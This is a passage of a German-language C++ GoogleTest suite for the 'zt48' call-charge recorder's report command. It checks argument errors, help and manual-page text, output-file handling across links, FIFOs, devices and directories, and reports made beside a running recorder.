        {{"1.3.1996", "15.3.1996", "--drucken"}, "Unbekannte Option: --drucken"},
    };
    for (const Fall &f : faelle) {
        tLauf t = ZT48Lauf(Bericht(f.aArgs));
        EXPECT_EQ(t.iRc, EVNK_AUFRUF) << f.pszMeldung;
        EXPECT_EQ(t.sFehler.rfind(std::string("zt48: ") + f.pszMeldung, 0), 0u) << t.sFehler;
        EXPECT_NE(t.sFehler.find("zt48 --bericht --hilfe"), std::string::npos);
        EXPECT_EQ(t.sAus, "");
    }
    // Days that exist at the edges: a leap day, the range's first and last day.
    for (std::vector<std::string> aArgs : {std::vector<std::string>{"29.2.1996", "29.2.1996"},
                                           {"1.1.1995", "31.12.2089"},
                                           {"29.2.2000", "1.3.2000"}}) {
        tLauf t = ZT48Lauf(Bericht(aArgs));
        EXPECT_NE(t.iRc, EVNK_AUFRUF) << aArgs[0] << " " << t.sFehler;
    }
    // A prefix of 19 characters is the most the dialog's field takes.
    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996", "--ziel", "0123456789012345678"}));
    EXPECT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_NE(t.sAus.find("Suche nach Ziel: 0123456789012345678\n"), std::string::npos) << t.sAus;

    t = ZT48Lauf(Bericht({"--hilfe"}));
    EXPECT_EQ(t.iRc, 0);
    EXPECT_EQ(t.sAus, Cp850ToUtf8(szEvnKommandoHilfe));
    for (const char *psz :
         {"--nebenstelle N", "--ziel", "--namen", "--csv", "--datei NAME", "0  Nachweis erstellt",
          "2  falscher Aufruf", "3  Enddatum ungültig", "4  Keine Log-Datei vorhanden",
          "5  Nicht genuegend Speicher", "6  Keine oder fehlerhafte Daten für diesen Zeitraum",
          "7  Fehler in Funktion GetEvnDaten", "8  Ausgabe nicht schreibbar"})
        EXPECT_NE(t.sAus.find(psz), std::string::npos) << psz;
}

// Without --datei the directory stays as it was, even beside the settings
// and logs of a recorder; --datei adds that file and nothing else, and
// replaces an old one whole. Output that cannot be written: exit code 8,
// the file and the cause named, the old file whole.
TEST_F(EvnKommando, WritesOnlyTheFileItIsToldTo)
{
    Anrufe();
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);
    const std::vector<std::string> aVorher = Verzeichnis();
    for (std::vector<std::string> aArgs : {std::vector<std::string>{}, {"--csv"}, {"--namen", "--csv"}}) {
        aArgs.insert(aArgs.begin(), {"1.3.1996", "15.3.1996"});
        tLauf t = ZT48Lauf(Bericht(aArgs));
        EXPECT_EQ(t.iRc, 0) << t.sFehler;
        EXPECT_NE(t.sAus, "");
    }
    EXPECT_EQ(Verzeichnis(), aVorher);

    tLauf tStdout = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996"}));
    WriteFileBytes("bericht.txt", "ALT");
    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996", "--datei", "bericht.txt"}));
    EXPECT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_EQ(t.sAus, "");
    EXPECT_EQ(t.sFehler, "");
    std::string sDatei = ReadFileBytes("bericht.txt");
    EXPECT_EQ(sDatei, EVNTextDatei(Utf8ToCp850(tStdout.sAus).data(), Utf8ToCp850(tStdout.sAus).size()));
    EXPECT_NE(sDatei.find("Summe der Gebühren : 11.33 DM\r\n"), std::string::npos) << sDatei;
    std::vector<std::string> aNachher = Verzeichnis();
    EXPECT_EQ(aNachher.size(), aVorher.size() + 1);

    t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996", "--datei", "fehlt/bericht.txt"}));
    EXPECT_EQ(t.iRc, EVNK_AUSGABE);
    EXPECT_EQ(t.sFehler, "zt48: Die Datei fehlt/bericht.txt konnte nicht gespeichert werden: "
                         "Verzeichnis nicht vorhanden.\n");

    // A name code page 850 cannot write is named as given.
    t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996", "--datei", "fehlt/€.txt"}));
    EXPECT_EQ(t.iRc, EVNK_AUSGABE);
    EXPECT_EQ(t.sFehler, "zt48: Die Datei fehlt/€.txt konnte nicht gespeichert werden: "
                         "Verzeichnis nicht vorhanden.\n");

    // A directory given as the file: the old one stays.
    std::filesystem::create_directory("ordner");
    t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996", "--csv", "--datei", "ordner"}));
    EXPECT_EQ(t.iRc, EVNK_AUSGABE);
    EXPECT_NE(t.sFehler.find("Die Datei ordner konnte nicht gespeichert werden: "), std::string::npos)
        << t.sFehler;
    EXPECT_TRUE(std::filesystem::is_directory("ordner"));

    t = ZT48Lauf(Bericht({"1.3.1996", "15.3.1996"}), "/dev/full");
    EXPECT_EQ(t.iRc, EVNK_AUSGABE);
    EXPECT_EQ(t.sFehler, "zt48: Standardausgabe nicht schreibbar: kein Platz mehr auf dem Datenträger\n");
    for (const auto &e : std::filesystem::directory_iterator("."))
        EXPECT_EQ(e.path().filename().string().find(".tmp"), std::string::npos) << e.path();
}

// What the name after --datei stands for decides how the record is written:
// the program's own files (by name, another spelling, a hard or symbolic
// link, or one not yet created) are refused with exit code 8 and left
// as they were; a symbolic link is followed and stays a link; a device or a
// FIFO is written through and stays what it is; a directory is refused.
TEST_F(EvnKommando, SaveTargets)
{
    Anrufe();
    ASSERT_EQ(SetupDatenSave("ZT48Cfg.Dat"), 0u);
    const std::string sCsv = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv"})).sAus;
    ASSERT_NE(sCsv.find("0301234"), std::string::npos);
    std::filesystem::create_directory("sub");
    const std::string sLog = ReadFileBytes("ZT48Tln.log"), sCfg = ReadFileBytes("ZT48Cfg.Dat");
    ASSERT_NE(sLog, "");

    enum Art { EIGENE, DATEI, GERAET, FEHLER };
    struct Fall {
        const char *pszZiel;
        std::function<void()> fnAnlegen;
        Art art;
        const char *pszMeldung;     // the own file named, or the cause
        const char *pszGeschrieben; // where the record then stands (nullptr: nowhere to read back)
    } faelle[] = {
        {"ZT48Tln.log", [] {}, EIGENE, "ZT48Tln.log", nullptr},
        {"./ZT48Cfg.Dat", [] {}, EIGENE, "ZT48Cfg.Dat", nullptr},
        {"sub/../Tln11.log", [] {}, EIGENE, "Tln11.log", nullptr},
        {"Tln17Geb.log", [] {}, EIGENE, "Tln17Geb.log", nullptr}, // not yet written
        {"ZT48.lck", [] {}, EIGENE, "ZT48.lck", nullptr},
        {"ZT48.sock", [] {}, EIGENE, "ZT48.sock", nullptr},
        {"sub/harter.csv", [] { ASSERT_EQ(link("ZT48Tln.log", "sub/harter.csv"), 0); }, EIGENE, "ZT48Tln.log",
         nullptr},
        {"weich.csv", [] { ASSERT_EQ(symlink("ZT48Cfg.Dat", "weich.csv"), 0); }, EIGENE, "ZT48Cfg.Dat",
         nullptr},
        {"sub/weiter.csv", [] { ASSERT_EQ(symlink("../weich.csv", "sub/weiter.csv"), 0); }, EIGENE,
         "ZT48Cfg.Dat", nullptr},
        {"verweis.csv",
         [] {
             WriteFileBytes("sub/ziel.csv", "ALT");
             ASSERT_EQ(chmod("sub/ziel.csv", 0640), 0);
             ASSERT_EQ(symlink("sub/ziel.csv", "verweis.csv"), 0);
         },
         DATEI, nullptr, "sub/ziel.csv"},
        {"offen.csv", [] { ASSERT_EQ(symlink("sub/neu.csv", "offen.csv"), 0); }, DATEI, nullptr,
         "sub/neu.csv"},
        {"alle.csv",
         [] {
             WriteFileBytes("alle.csv", "ALT");
             ASSERT_EQ(chmod("alle.csv", 0666), 0);
         },
         DATEI, nullptr, "alle.csv"},
        {"rohr", [] { ASSERT_EQ(mkfifo("rohr", 0666), 0); }, GERAET, nullptr, nullptr},
        {"leer", [] { ASSERT_EQ(mknod("leer", S_IFCHR | 0666, makedev(1, 3)), 0); }, GERAET, nullptr,
         nullptr},
        {"voll", [] { ASSERT_EQ(mknod("voll", S_IFCHR | 0666, makedev(1, 7)), 0); }, FEHLER,
         "kein Platz mehr auf dem Datenträger", nullptr},
        {"taub", [] { ASSERT_EQ(mkfifo("taub", 0600), 0); }, FEHLER,
         "niemand nimmt die Daten an (Gerät fehlt oder FIFO ohne Leser)", nullptr},
        {"ordner", [] { std::filesystem::create_directory("ordner"); }, FEHLER,
         "der Name ist ein Verzeichnis", nullptr},
    };
    for (const Fall &f : faelle) {
        SCOPED_TRACE(f.pszZiel);
        f.fnAnlegen();
        struct stat stVorher = {};
        const bool blVorher = lstat(f.pszZiel, &stVorher) == 0;
        // A FIFO's reader, there before the program opens it.
        int fdLeser = std::string(f.pszZiel) == "rohr" ? open("rohr", O_RDONLY | O_NONBLOCK) : -1;

        tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--csv", "--datei", f.pszZiel}));

        struct stat stNachher = {};
        EXPECT_EQ(lstat(f.pszZiel, &stNachher) == 0, blVorher || f.art == DATEI);
        if (blVorher) {
            EXPECT_EQ(stNachher.st_mode & S_IFMT, stVorher.st_mode & S_IFMT) << "the name stays what it was";
        }
        switch (f.art) {
        case EIGENE:
            EXPECT_EQ(t.iRc, EVNK_AUSGABE);
            EXPECT_EQ(t.sFehler, std::string("zt48: Die Datei ") + f.pszZiel +
                                     " wird nicht überschrieben: sie ist die Datei " + f.pszMeldung +
                                     " der Gebührenerfassung.\n");
            break;
        case DATEI:
            EXPECT_EQ(t.iRc, 0) << t.sFehler;
            EXPECT_EQ(ReadFileBytes(f.pszGeschrieben), sCsv);
            break;
        case GERAET:
            EXPECT_EQ(t.iRc, 0) << t.sFehler;
            EXPECT_EQ(stNachher.st_ino, stVorher.st_ino);
            EXPECT_EQ(stNachher.st_mode, stVorher.st_mode);
            break;
        case FEHLER:
            EXPECT_EQ(t.iRc, EVNK_AUSGABE);
            EXPECT_EQ(t.sFehler, std::string("zt48: Die Datei ") + f.pszZiel +
                                     " konnte nicht gespeichert werden: " + f.pszMeldung + ".\n");
            EXPECT_EQ(stNachher.st_ino, stVorher.st_ino);
            break;
        }
        if (fdLeser >= 0) {
            std::string sGelesen;
            char ach[4096];
            for (ssize_t n; (n = read(fdLeser, ach, sizeof ach)) > 0;)
                sGelesen.append(ach, static_cast<size_t>(n));
            close(fdLeser);
            EXPECT_EQ(sGelesen, sCsv) << "the reader gets the record";
        }
    }
    // The standard output on a pipe, named as a file.
    std::string sBefehl = std::string("QT_QPA_PLATFORM=xcb DISPLAY= ") + ZT48_PROGRAMM +
                          " --bericht 1.3.1996 31.3.1996 --csv --datei /dev/stdout";
    FILE *pf = popen(sBefehl.c_str(), "r");
    ASSERT_NE(pf, nullptr);
    std::string sRohr;
    char ach[4096];
    for (size_t n; (n = std::fread(ach, 1, sizeof ach, pf)) > 0;)
        sRohr.append(ach, n);
    EXPECT_EQ(pclose(pf), 0);
    EXPECT_EQ(sRohr, sCsv);

    // The own files are as they were; the followed links still are links.
    EXPECT_EQ(ReadFileBytes("ZT48Tln.log"), sLog);
    EXPECT_EQ(ReadFileBytes("ZT48Cfg.Dat"), sCfg);
    for (const char *psz : {"Tln17Geb.log", "ZT48.lck", "ZT48.sock"})
        EXPECT_FALSE(std::filesystem::exists(psz)) << psz;
    EXPECT_TRUE(std::filesystem::is_symlink("verweis.csv"));
    EXPECT_TRUE(std::filesystem::is_symlink("offen.csv"));
    // Modes: the followed file keeps its own, a new one is private, and an
    // old mode never lets others write.
    struct Modus {
        const char *pszDatei;
        mode_t mode;
    } modi[] = {{"sub/ziel.csv", 0640}, {"sub/neu.csv", 0600}, {"alle.csv", 0644}};
    for (const Modus &m : modi) {
        struct stat st = {};
        ASSERT_EQ(stat(m.pszDatei, &st), 0) << m.pszDatei;
        EXPECT_EQ(st.st_mode & 07777, m.mode) << m.pszDatei;
    }
    for (const char *pszDir : {".", "sub"})
        for (const auto &e : std::filesystem::directory_iterator(pszDir))
            EXPECT_EQ(e.path().filename().string().find(".tmp"), std::string::npos) << e.path();
}

// Beside a running recorder (as from cron): the record holds the calls the
// recorder has logged so far, and the recorder keeps its port and goes on
// recording; SIGTERM still ends it cleanly.
TEST_F(EvnKommando, RunsBesideARunningRecorder)
{
    Pty pty;
    ASSERT_TRUE(pty.Open("COM1"));
    std::vector<std::string> aEnv;
    for (char **pp = environ; *pp; ++pp)
        aEnv.push_back(*pp);
    aEnv.push_back("QT_QPA_PLATFORM=offscreen");
    // No scheduler here: the print library gives up at once.
    aEnv.push_back("CUPS_SERVER=" + sDir + "/kein-cups.sock");
    std::vector<char *> envp;
    for (const std::string &s : aEnv)
        envp.push_back(const_cast<char *>(s.c_str()));
    envp.push_back(nullptr);
    char *argv[] = {const_cast<char *>(ZT48_PROGRAMM), nullptr};
    pid_t pid;
    ASSERT_EQ(posix_spawn(&pid, argv[0], nullptr, nullptr, argv, envp.data()), 0);

    auto anruf = [&](const char *pszZeit, const char *pszZiel) {
        return pty.Write(
            Zeile({{1, "Verb."}, {11, "Tln 12"}, {20, "05.03.96"}, {30, pszZeit}, {45, pszZiel}}) + "\r\n" +
            Zeile({{1, "Gebuehr"}, {11, "Einheiten"}, {30, "    3"}, {45, "      0,36 DM"}}) + "\r\n");
    };
    auto zeilen = [] {
        std::string s = ReadFileBytes("ZT48Tln.log");
        return std::count(s.begin(), s.end(), '\n');
    };
    ASSERT_TRUE(anruf("14:07", "089123456    "));
    ASSERT_TRUE(WaitFor([&] { return zeilen() == 2; }, 30, false)) << "the recorder read nothing";

    tLauf t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--nebenstelle", "12"}));
    EXPECT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_NE(t.sAus.find("05.03.96    14:07  089123456               3        0,36 DM\n"), std::string::npos)
        << t.sAus;
    EXPECT_EQ(t.sAus.find("15:30"), std::string::npos);

    ASSERT_TRUE(anruf("15:30", "0301234      "));
    ASSERT_TRUE(WaitFor([&] { return zeilen() == 4; }, 30, false)) << "the recorder stopped recording";
    t = ZT48Lauf(Bericht({"1.3.1996", "31.3.1996", "--nebenstelle", "12", "--csv"}));
    EXPECT_EQ(t.iRc, 0) << t.sFehler;
    EXPECT_NE(t.sAus.find("12;\"05.03.1996\";\"15:30\";\"0301234\";\"\";3;\"0,36\";\"Tln 12\"\r\n"),
              std::string::npos)
        << t.sAus;
    EXPECT_FALSE(pty.SlaveClosed()) << "the recorder keeps its port";

    ASSERT_EQ(kill(pid, SIGTERM), 0);
    int iStatus = 0;
    ASSERT_EQ(waitpid(pid, &iStatus, 0), pid);
    ASSERT_TRUE(WIFEXITED(iStatus)) << "ended by signal " << WTERMSIG(iStatus);
    EXPECT_EQ(WEXITSTATUS(iStatus), 0);
}

// The program's --help and its manual page tell the call and every exit
// code of the record from the command line.
TEST_F(EvnKommando, HelpAndManualPageListTheExitCodes)
{
    tLauf t = ZT48Lauf({ZT48_PROGRAMM, "--help"});
    EXPECT_EQ(t.iRc, 0);
    EXPECT_NE(t.sAus.find(Cp850ToUtf8(szEvnKommandoHilfe)), std::string::npos) << t.sAus;

    std::string sMan = ReadFileBytes(ZT48_MANPAGE);
    ASSERT_NE(sMan, "");
    EXPECT_NE(sMan.find(".B zt48 \\-\\-bericht"), std::string::npos);
    std::string sHilfe = Cp850ToUtf8(szEvnKommandoHilfe);
    size_t ulCodes = sHilfe.find("Rückgabewerte:\n");
    ASSERT_NE(ulCodes, std::string::npos);
    int iCodes = 0;
    for (size_t ul = sHilfe.find("\n  ", ulCodes); ul != std::string::npos;
         ul = sHilfe.find("\n  ", ul + 1)) {
        size_t ulEnde = sHilfe.find('\n', ul + 1);
        std::string sZeile = sHilfe.substr(ul + 3, ulEnde - ul - 3); // "N  text"
        std::string sCode = sZeile.substr(0, sZeile.find(' '));
        std::string sText = sZeile.substr(sZeile.find_first_not_of(' ', sCode.size()));
        sText = sText.substr(0, sText.find(" ("));
        EXPECT_NE(sMan.find(".B " + sCode + "\n" + sText), std::string::npos) << sZeile;
        ++iCodes;
    }
    EXPECT_EQ(iCodes, 9);
}

// The manual page as man shows it at 80 columns: no word broken across
// lines (no line ends in a hyphen), the examples whole on their lines, and
// nothing named that an installed system does not have.
TEST(ManPage, RendersAt80ColumnsWithoutBrokenWords)
{
    std::string sBefehl =
        std::string("LC_ALL=C.UTF-8 MANWIDTH=80 MAN_KEEP_FORMATTING= man -l '") + ZT48_MANPAGE + "' 2>&1";
    FILE *pf = popen(sBefehl.c_str(), "r");
    ASSERT_NE(pf, nullptr);
    std::string sText;
    char ach[4096];
    for (size_t cb; (cb = std::fread(ach, 1, sizeof ach, pf)) > 0;)
        sText.append(ach, cb);
    ASSERT_EQ(pclose(pf), 0) << sText;
    std::vector<std::string> aZeilen;
    for (size_t ul = 0; ul < sText.size();) {
        size_t ulEnde = sText.find('\n', ul);
        aZeilen.push_back(sText.substr(ul, ulEnde - ul));
        ul = ulEnde == std::string::npos ? sText.size() : ulEnde + 1;
    }
    ASSERT_GT(aZeilen.size(), 50u) << sText;
    for (const std::string &sZeile : aZeilen) {
        bool blStrich = !sZeile.empty() && sZeile.back() == '-';
        bool blTrennung = sZeile.size() >= 3 && sZeile.compare(sZeile.size() - 3, 3, "\u2010") == 0;
        EXPECT_FALSE(blStrich || blTrennung) << sZeile;
    }
    auto zeile = [&](const std::string &s) {
        for (const std::string &sZeile : aZeilen)
            if (sZeile.find_first_not_of(' ') != std::string::npos &&
                sZeile.substr(sZeile.find_first_not_of(' ')) == s)
                return true;
        return false;
    };
    EXPECT_TRUE(zeile("ln -s /dev/serial/by-id/usb-FTDI_FT232R_USB_UART_A1B2C3-if00-port0 COM1")) << sText;
    EXPECT_TRUE(zeile("Schröder,Jörg,0711 246810,,Hotline Süd,")) << sText;
    EXPECT_TRUE(zeile("Meier,Anna,089 123456,,Büro,0171 2345678")) << sText;
    for (const char *psz : {"zt48sim", "make run"})
        EXPECT_EQ(sText.find(psz), std::string::npos) << psz;
    // The window's section names every menu entry a new user meets, and the
    // manual ends by naming what else is installed to read.
    for (const char *psz :
         {"DAS FENSTER", "Datei — Beenden", "Einstellungen — Setup", "Einstellungen — Drucker",
          "Einstellungen — Überwachung", "Verbindungen — Status", "Verbindungen — Einzelnachweis",
          "Verbindungen — Übersicht", "Gebühren — Teilnehmer", "Info — Programm Info"})
        EXPECT_TRUE(zeile(psz)) << psz << "\n" << sText;
    const size_t ulSiehe = sText.find("\nSIEHE AUCH\n");
    ASSERT_NE(ulSiehe, std::string::npos) << sText;
    for (const char *psz : {"zt48-start(1)", "systemctl(1)", "journalctl(1)", "lp(1)", "zt48.service"})
        EXPECT_NE(sText.find(psz, ulSiehe), std::string::npos) << psz;
}

} // namespace

// Lines the recorder could not write to a log (FEHLT_DATEI) make short sums:
// a record of a range they fall in says so and ends with its own code; the
// whole-system record and other ranges are not touched.
TEST_F(EvnKommando, MissingLinesOfTheRangeAreSaidWithTheirOwnCode)
{
    Anrufe();
    WriteFileBytes(FEHLT_DATEI, "Tln13.log 1996-03-07 2\n");
    struct Fall {
        std::vector<std::string> args;
        int iRc;
    } const faelle[] = {
        {{"1.3.1996", "31.3.1996", "--nebenstelle", "13"}, EVNK_LUECKE},
        // A call dated the day before its lines were received.
        {{"6.3.1996", "6.3.1996", "--nebenstelle", "13", "--csv"}, EVNK_LUECKE},
        {{"1.3.1996", "31.3.1996", "--nebenstelle", "11"}, EVNK_OK},
        {{"1.3.1996", "31.3.1996"}, EVNK_OK},
        {{"1.4.1996", "30.4.1996", "--nebenstelle", "13"}, EVNK_OK},
    };
    for (const Fall &f : faelle) {
        tLauf t = ZT48Lauf(Bericht(f.args));
        SCOPED_TRACE(f.args[0] + " " + f.args[1] + " " + f.args.back());
        EXPECT_EQ(t.iRc, f.iRc) << t.sFehler;
        EXPECT_EQ(t.sFehler.find("Achtung: in \"Tln13.log\" fehlen 2 Zeilen vom 07.03.1996 - die Aufstellung "
                                 "ist unvollständig.") != std::string::npos,
                  f.iRc == EVNK_LUECKE)
            << t.sFehler;
        EXPECT_NE(t.sAus, "") << "the record is made all the same";
    }
}
